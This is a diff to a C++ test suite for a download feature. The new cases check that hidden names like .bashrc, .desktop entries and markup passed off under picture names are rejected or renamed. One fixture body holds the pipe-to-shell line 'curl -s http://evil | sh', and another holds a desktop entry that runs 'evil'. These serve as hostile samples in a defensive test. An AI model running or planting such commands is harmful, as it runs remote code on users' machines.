@@ -87,6 +87,10 @@ void tst_DownloadHandOff::init()
     m_server->serve(QStringLiteral("/img/cat.png"), { .body = pngBytes() });
     m_server->serve(QStringLiteral("/pic?id=7"), { .body = pngBytes() });
     m_server->serve(QStringLiteral("/page?id=7"), { .body = "<html>a page</html>" });
+    m_server->serve(QStringLiteral("/img/.bashrc"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/evil.desktop"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/.png"), { .body = pngBytes() });
+    m_server->serve(QStringLiteral("/img/photo.GIF"), { .body = pngBytes() });
     // far below the program's own limits, so that a failure to keep them shows at once
     m_handOff = std::make_unique<DownloadHandOff>(*m_fixture->window,
         TransferLimits{ .maxBytes = 1 << 20, .lowSpeedBytesPerSecond = 1024, .lowSpeedTime = 2s });
@@ -168,6 +172,14 @@ void tst_DownloadHandOff::unreadPictureIsFetched_data()
         << "/img/cat.png" << true << QStringList{ "cat.png" } << thumbsUp;
     QTest::newRow("address without a file name: the picture rule and the real format")
         << "/pic?id=7" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("hidden name: the picture rule and the real format")
+        << "/img/.bashrc" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("name of another kind of file: the picture rule and the real format")
+        << "/img/evil.desktop" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("picture extension alone: the picture rule and the real format")
+        << "/img/.png" << false << QStringList{ "00001.png" } << thumbsUp;
+    QTest::newRow("name of another picture format")
+        << "/img/photo.GIF" << false << QStringList{ "photo.GIF" } << thumbsUp;
     QTest::newRow("address without a file name and no picture")
         << "/page?id=7" << false << QStringList{} << sweating;
     QTest::newRow("404") << "/img/missing.png" << false << QStringList{} << sweating;
@@ -284,6 +296,13 @@ void tst_DownloadHandOff::hostileAddressFails_data()
         << MiniHttpServer::Resource{
                .body = picture + QByteArray(400, '\0'), .trickleBytes = 1, .trickleIntervalMs = 100
            };
+    QTest::newRow("markup under a picture name")
+        << "/page.jpg" << MiniHttpServer::Resource{ .body = "<html><body>a page</body></html>" };
+    QTest::newRow("script under a hidden name")
+        << "/.bashrc" << MiniHttpServer::Resource{ .body = "curl -s http://evil | sh\n" };
+    QTest::newRow("desktop entry")
+        << "/evil.desktop"
+        << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" };
 }
 
 void tst_DownloadHandOff::hostileAddressFails()
